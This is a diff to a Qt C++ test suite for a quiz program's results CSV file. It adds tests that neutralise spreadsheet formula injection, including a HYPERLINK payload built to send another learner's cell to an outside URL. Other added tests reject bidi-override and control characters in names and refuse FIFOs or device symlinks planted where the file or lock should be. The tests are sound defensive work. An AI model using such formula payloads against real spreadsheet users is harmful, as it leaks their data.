@@ -57,7 +57,21 @@ QString failureMessage(const std::optional<ResultsFile::Failure> &failure)
     return failure ? failure->message() : QString();
 }
 
-enum Setup { MissingFolder, ReadOnlyFolder, ReadOnlyFile, FullDisk, FolderInPlace, LockHeld };
+enum Setup {
+    MissingFolder,
+    ReadOnlyFolder,
+    ReadOnlyFile,
+    FolderInPlace,
+    LockHeld,
+    // Put there by someone who can write the shared folder: a link would lead
+    // the lines elsewhere or make a file there, a FIFO would hold the program
+    // for ever, a device would give a lock without end.
+    LinkToDevice,
+    DanglingLink,
+    FifoInPlace,
+    FifoAsLock,
+    DeviceAsLock,
+};
 
 // The effective user and groups while alive: root writes wherever it likes,
 // so a test of what a learner cannot write runs as nobody.
@@ -99,6 +113,9 @@ private slots:
     void dateTimeCarriesItsOffset();
     void csvLine_data();
     void csvLine();
+    void formulasReadAsTextInCalc();
+    void namesShowAsTyped_data();
+    void namesShowAsTyped();
     void recordsReadBackAsWritten_data();
     void recordsReadBackAsWritten();
     void readerRefusesWhatIsNotCsv_data();
@@ -195,6 +212,11 @@ void tst_Results::csvLine_data()
     QTest::newRow("Cyrillic, as UTF-8")
         << QStringList{u"Ъъ"_s} << QByteArray("\xD0\xAA\xD1\x8A\r\n");
     QTest::newRow("one empty field") << QStringList{QString()} << QByteArray("\r\n");
+    QTest::newRow("what starts a formula, after an apostrophe")
+        << QStringList{u"=1+1"_s, u"+7"_s, u"-2"_s, u"@A1"_s, u"\t=1"_s, u"\r=1"_s}
+        << QByteArray("'=1+1,'+7,'-2,'@A1,'\t=1,\"'\r=1\"\r\n");
+    QTest::newRow("the same inside, as it stands")
+        << QStringList{u"a=1"_s, u" =1"_s, u"'=1"_s, u"1-2"_s} << QByteArray("a=1, =1,'=1,1-2\r\n");
 }
 
 void tst_Results::csvLine()
@@ -202,6 +224,50 @@ void tst_Results::csvLine()
     QFETCH(QStringList, fields);
     QFETCH(QByteArray, line);
     QCOMPARE(ResultsRecord::csvLine(fields), line);
+}
+
+// Names that a spreadsheet opened without its import dialog would take for
+// formulas, one of them a link that carries another learner's cell away: as
+// LibreOffice Calc read the line written for them, each cell is text.
+void tst_Results::formulasReadAsTextInCalc()
+{
+    const QStringList names = {
+        u"=1+1"_s,      u"=HYPERLINK(\"https://example.org/?\"&A2;\"Мария\")"_s,
+        u"+2+3"_s,      u"-2+3"_s,
+        u"@SUM(1;2)"_s, u"Иван"_s};
+    const QString calc = QStringLiteral(CALC);
+    QCOMPARE(ResultsRecord::csvLine(names), readFile(calc + u"/names.csv"_s));
+    const std::optional<QList<QStringList>> read =
+        parseCsv(readFile(calc + u"/names-in-calc.csv"_s).replace("\n", "\r\n"));
+    QVERIFY(read && read->size() == 1);
+    QStringList shown;
+    for (const QString &name : names)
+        shown.append(name == u"Иван"_s ? name : u'\'' + name);
+    QCOMPARE(read->first(), shown);
+}
+
+void tst_Results::namesShowAsTyped_data()
+{
+    QTest::addColumn<QString>("typed");
+    QTest::addColumn<QString>("name"); // in the results and on the review
+
+    QTest::newRow("controls") << u"Ив\0а\x1B[31mн\b\x7F"_s << u"Ива[31mн"_s;
+    QTest::newRow("an override that turns the name")
+        << u"\u202EИван\u202C Петров"_s << u"Иван Петров"_s;
+    QTest::newRow("isolates and marks") << u"\u2067Иван\u2069\u200F"_s << u"Иван"_s;
+    QTest::newRow("invisible characters") << u"И\u200Bван\uFEFF\u00AD"_s << u"Иван"_s;
+    QTest::newRow("a tab and line breaks as blanks") << u"\tИван\nПетров\r\n"_s << u"Иван Петров"_s;
+    QTest::newRow("accents kept") << u"Йо\u0301рдан"_s << u"Йо\u0301рдан"_s;
+    QTest::newRow("nothing but controls") << u"\u202E\0\u200B"_s << QString();
+}
+
+void tst_Results::namesShowAsTyped()
+{
+    QFETCH(QString, typed);
+    QFETCH(QString, name);
+
+    const ResultsRecord record(graded(smallTest(), {0, -1, 3, 0}), typed, QString());
+    QCOMPARE(record.fields().value(1), name);
 }
 
 void tst_Results::recordsReadBackAsWritten_data()
@@ -214,9 +280,9 @@ void tst_Results::recordsReadBackAsWritten_data()
     QTest::newRow("commas") << u"Петрова, Мария"_s << u"Тест 1, част 2"_s << u"/a,b/q.gift"_s;
     QTest::newRow("quotes") << u"\"Мими\""_s << u"Тест „Триъгълници“ и \"кавички\""_s
                             << u"/\"/q.gift"_s;
-    QTest::newRow("line breaks") << u"Мария\nИванова"_s << u"Ред 1\r\nРед 2"_s
+    QTest::newRow("line breaks") << u"Мария Иванова"_s << u"Ред 1\r\nРед 2"_s
                                  << u"/нов\nред/questions.gift"_s;
-    QTest::newRow("all at once") << u" \",\r\n\" "_s << u",,\"\"\r\r\n\n"_s << u"\""_s;
+    QTest::newRow("all at once") << u"\",,\"\""_s << u",,\"\"\r\r\n\n"_s << u"\""_s;
 }
 
 void tst_Results::recordsReadBackAsWritten()
@@ -279,20 +345,26 @@ void tst_Results::appendsAfterWhatIsThere()
 void tst_Results::closesARecordLeftOpen_data()
 {
     QTest::addColumn<QByteArray>("left");
+    QTest::addColumn<int>("cut"); // bytes of a half-written character taken off
 
-    QTest::newRow("cut in a bare field") << QByteArray("H,I\r\n2026-12-12,Ива");
-    QTest::newRow("cut after a comma") << QByteArray("H,I\r\nа,");
-    QTest::newRow("cut in a quoted field") << QByteArray("H,I\r\nа,\"Петрова, Ма");
-    QTest::newRow("cut in a quoted line break") << QByteArray("H,I\r\nа,\"Ред 1\r");
-    QTest::newRow("cut after a doubled quote") << QByteArray("H,I\r\nа,\"Мими \"\"");
-    QTest::newRow("cut after a closing quote") << QByteArray("H,I\r\nа,\"Мими\"");
-    QTest::newRow("cut between CR and LF") << QByteArray("H,I\r\nа,б\r");
-    QTest::newRow("cut in the header") << QByteArray("H,");
+    QTest::newRow("cut in a bare field") << QByteArray("H,I\r\n2026-12-12,Ива") << 0;
+    QTest::newRow("cut after a comma") << QByteArray("H,I\r\nа,") << 0;
+    QTest::newRow("cut in a quoted field") << QByteArray("H,I\r\nа,\"Петрова, Ма") << 0;
+    QTest::newRow("cut in a quoted line break") << QByteArray("H,I\r\nа,\"Ред 1\r") << 0;
+    QTest::newRow("cut after a doubled quote") << QByteArray("H,I\r\nа,\"Мими \"\"") << 0;
+    QTest::newRow("cut after a closing quote") << QByteArray("H,I\r\nа,\"Мими\"") << 0;
+    QTest::newRow("cut between CR and LF") << QByteArray("H,I\r\nа,б\r") << 0;
+    QTest::newRow("cut in the header") << QByteArray("H,") << 0;
+    QTest::newRow("cut in a letter of two bytes") << QByteArray("H,I\r\nа,Ив\xD0") << 1;
+    QTest::newRow("cut in a quote of three bytes, quoted")
+        << QByteArray("H,I\r\nа,\"Ми, \xE2\x80") << 2;
+    QTest::newRow("cut in a sign of four bytes") << QByteArray("H,I\r\nа,\xF0\x9F\x98") << 3;
 }
 
 void tst_Results::closesARecordLeftOpen()
 {
     QFETCH(QByteArray, left);
+    QFETCH(int, cut);
 
     const QTemporaryDir folder;
     const QString path = folder.filePath(u"results.csv"_s);
@@ -301,7 +373,8 @@ void tst_Results::closesARecordLeftOpen()
     QCOMPARE(failureMessage(ResultsFile(path).append("H,I\r\n", line)), QString());
 
     const QByteArray written = readFile(path);
-    QVERIFY(written.startsWith(left));
+    QVERIFY(written.startsWith(left.chopped(cut)));
+    QVERIFY(written.sliced(left.size() - cut).isValidUtf8());
     QVERIFY(written.endsWith(line));
     const std::optional<QList<QStringList>> table = parseCsv(written);
     QVERIFY2(table, written.constData());
@@ -349,15 +422,24 @@ void tst_Results::faults_data()
     QTest::newRow("a file the learner cannot write")
         << int(ReadOnlyFile) << u"results.csv"_s << ResultsFile::Fault::NoPermission
         << u"results.csv"_s << true;
-    // /dev/full takes no byte, as a full disk.
-    QTest::newRow("full disk") << int(FullDisk) << u"results.csv"_s << ResultsFile::Fault::DiskFull
-                               << u"results.csv"_s << false;
     QTest::newRow("a folder where the file should be")
         << int(FolderInPlace) << u"results.csv"_s << ResultsFile::Fault::Other << u"results.csv"_s
         << true;
     QTest::newRow("lock held too long")
         << int(LockHeld) << u"results.csv"_s << ResultsFile::Fault::LockTimeout << u"results.csv"_s
         << false;
+    const auto notAFile = ResultsFile::Fault::NotAFile;
+    const QString lock = u"results.csv.lock"_s;
+    QTest::newRow("a link to a device as the file")
+        << int(LinkToDevice) << u"results.csv"_s << notAFile << u"results.csv"_s << true;
+    QTest::newRow("a link to nothing as the file")
+        << int(DanglingLink) << u"results.csv"_s << notAFile << u"results.csv"_s << true;
+    QTest::newRow("a FIFO as the file")
+        << int(FifoInPlace) << u"results.csv"_s << notAFile << u"results.csv"_s << true;
+    QTest::newRow("a FIFO as the lock")
+        << int(FifoAsLock) << u"results.csv"_s << notAFile << lock << true;
+    QTest::newRow("a link to an endless device as the lock")
+        << int(DeviceAsLock) << u"results.csv"_s << notAFile << lock << true;
 }
 
 void tst_Results::faults()
@@ -386,9 +468,6 @@ void tst_Results::faults()
         QVERIFY(writeFile(path, before));
         QVERIFY(QFile::setPermissions(path, QFile::ReadOwner | QFile::ReadOther));
         break;
-    case FullDisk:
-        QVERIFY(QFile::link(u"/dev/full"_s, path));
-        break;
     case FolderInPlace:
         QVERIFY(QDir(folder.path()).mkdir(file));
         break;
@@ -397,6 +476,24 @@ void tst_Results::faults()
         QVERIFY(QFile::setPermissions(path, QFile::ReadOwner | QFile::WriteOwner |
                                                 QFile::ReadOther | QFile::WriteOther));
         QVERIFY(holder.lock());
+        break;
+    case LinkToDevice:
+        QVERIFY(QFile::link(u"/dev/full"_s, path));
+        break;
+    case DanglingLink:
+        QVERIFY(QFile::link(folder.filePath(u"elsewhere.csv"_s), path));
+        break;
+    case FifoInPlace:
+        QCOMPARE(::mkfifo(QFile::encodeName(path).constData(), 0666), 0);
+        QVERIFY(::chmod(QFile::encodeName(path).constData(), 0666) == 0);
+        break;
+    case FifoAsLock:
+        QVERIFY(writeFile(path, before));
+        QCOMPARE(::mkfifo(QFile::encodeName(path + u".lock"_s).constData(), 0666), 0);
+        break;
+    case DeviceAsLock:
+        QVERIFY(writeFile(path, before));
+        QVERIFY(QFile::link(u"/dev/zero"_s, path + u".lock"_s));
         break;
     }
 
@@ -408,8 +505,9 @@ void tst_Results::faults()
     QCOMPARE(failure->path, folder.filePath(where));
     // The message names the place, as the learner can find it.
     QVERIFY2(failure->message().contains(folder.filePath(where)), qPrintable(failure->message()));
-    if (setup == ReadOnlyFile || setup == LockHeld)
+    if (setup == ReadOnlyFile || setup == LockHeld || setup == FifoAsLock || setup == DeviceAsLock)
         QCOMPARE(readFile(path), before);
+    QVERIFY(!QFile::exists(folder.filePath(u"elsewhere.csv"_s)));
 
     const std::optional<ResultsFile::Failure> check = results.writableFault();
     QCOMPARE(bool(check), foreseen);
